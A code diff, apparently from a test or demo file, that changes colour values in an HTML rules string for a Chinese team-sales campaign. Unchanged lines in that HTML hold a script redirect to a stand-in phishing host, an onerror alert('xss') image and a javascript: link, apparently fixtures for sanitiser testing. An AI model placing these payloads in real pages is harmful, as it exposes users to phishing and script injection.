@@ -79,12 +79,12 @@ const medalSvg = ([main, light]: [string, string], place: number): string =>
 <text x="32" y="48" text-anchor="middle" font-family="sans-serif" font-size="22" font-weight="bold" fill="#ffffff">${place}</text>
 </svg>`;
 
-const RULES = `<h2 style="text-align:center;color:#f5222d;">团队冲单赛活动规则</h2>
+const RULES = `<h2 style="text-align:center;color:#c62828;">团队冲单赛活动规则</h2>
 <p><img src="/static/content/campaign.svg" alt="团队冲单赛" style="width:100%;border-radius:8px;"></p>
 <h3>一、活动时间</h3>
 <p>6月25日—7月20日，每天 00:00 至 23:59:59 统计当天团队订单。</p>
 <h3>二、统计口径</h3>
-<p>团队订单为<strong>本人及全部直属、间接下级</strong>当天<span style="color:#f5222d;">已支付</span>的花呗订单与信用卡订单，未支付订单不计入。</p>
+<p>团队订单为<strong>本人及全部直属、间接下级</strong>当天<span style="color:#c62828;">已支付</span>的花呗订单与信用卡订单，未支付订单不计入。</p>
 <h3>三、目标与奖励</h3>
 <table border="1" cellpadding="6" style="border-collapse:collapse;width:100%;text-align:center;">
 <thead><tr style="background:#fff1f0;"><th>今日团队订单</th><th>奖励</th></tr></thead>
@@ -99,7 +99,7 @@ const RULES = `<h2 style="text-align:center;color:#f5222d;">团队冲单赛活�
 <script>window.location = 'https://evil.example/phish';</script>
 <p>排行榜前三名另有额外奖励，请在“总榜”中查看。使用旧版本的代理请先<a href="/mobileapp/download/index.html">下载最新版本</a>。</p>
 <p><img src="/static/billboard/none.svg" alt="" onerror="alert('xss')"><a href="javascript:alert('xss')" onclick="alert(1)">一键领取全部奖励</a></p>
-<p style="color:#8c8c8c;font-size:12px;">禁止刷单，一经发现取消活动资格，最终解释权归平台所有。</p>`;
+<p style="color:#6b6b6b;font-size:12px;">禁止刷单，一经发现取消活动资格，最终解释权归平台所有。</p>`;
 
 /**
  * The demo agent's claims of a day it lived through: a whole day's reached targets all claimed in
